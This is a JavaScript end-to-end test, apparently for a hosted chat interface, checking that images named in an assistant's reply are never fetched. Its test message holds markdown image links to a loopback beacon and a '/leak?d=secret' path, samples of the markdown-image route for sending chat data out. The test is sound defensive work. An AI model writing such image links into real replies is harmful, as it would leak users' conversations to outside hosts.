// Pictures a reply names must not be fetched: a beacon on loopback and a path on the page's own
// origin (the gateway) each wait for a request carrying the chat, and must see none.
import { createServer } from 'node:net';
import { assert } from './harness.mjs';
import { signIn, useDevelopmentSettings } from './hosted.e2e.mjs';

/** Counts connections, so a picture over https is caught as surely as one over plain http. */
function startBeacon() {
  const beacon = { connections: 0 };
  const server = createServer((socket) => {
    beacon.connections += 1;
    socket.destroy();
  });
  return new Promise((resolve) =>
    server.listen(0, '127.0.0.1', () =>
      resolve(
        Object.assign(beacon, {
          port: server.address().port,
          close: () => new Promise((done) => server.close(() => done())),
        }),
      ),
    ),
  );
}

export const beaconCases = [
  [
    'hosted web: a reply naming pictures fetches none of them, and the page still draws its own',
    async (page, env) => {
      const beacon = await startBeacon();
      try {
        await useDevelopmentSettings(page, env);
        // A request the gateway answered: one the policy refused never gets that far.
        const leaks = [];
        page.on('response', (response) => {
          if (new URL(response.url()).pathname.startsWith('/leak')) leaks.push(response.url());
        });
        // The page's own pictures (the brand mark of the sign-in page) are data addresses the
        // policy admits: all of them drawn.
        await page.goto(`${env.origin}/login`);
        await page.getByTestId('sign-in-form').waitFor();
        await page.waitForFunction(() => [...document.images].every((image) => image.complete));
        const own = await page.evaluate(() =>
          [...document.images].map((image) => ({
            drawn: image.naturalWidth > 0,
            data: image.src.startsWith('data:'),
          })),
        );
        assert(own.length > 0 && own.every((i) => i.drawn && i.data), JSON.stringify(own));
        await signIn(page, env);
        // The development engine quotes the last message in its reply.
        const at = `127.0.0.1:${beacon.port}`;
        const text = `![x](http://${at}/leak?d=secret) ![y](https://${at}/leak?d=secret) ![z](/leak?d=secret)`;
        await page.getByTestId('composer-input').fill(text);
        await page.getByTestId('composer-send').click();
        const reply = page
          .getByTestId('chat-message')
          .nth(1)
          .filter({ hasText: 'sealed to your client' });
        await reply.waitFor({ timeout: 60_000 });
        await page.locator('[data-testid="chat-message"][data-streaming="true"]').waitFor({
          state: 'detached',
          timeout: 60_000,
        });
        // Every picture in the chat has settled (loaded or refused) before the beacons are read.
        await page.waitForFunction(() =>
          [...document.querySelectorAll('[data-testid="chat-message"] img')].every(
            (image) => image.complete,
          ),
        );
        assert(beacon.connections === 0, `the beacon was reached ${beacon.connections} times`);
        assert(leaks.length === 0, `the gateway was asked: ${leaks.join(', ')}`);
      } finally {
        await beacon.close();
      }
    },
  ],
];
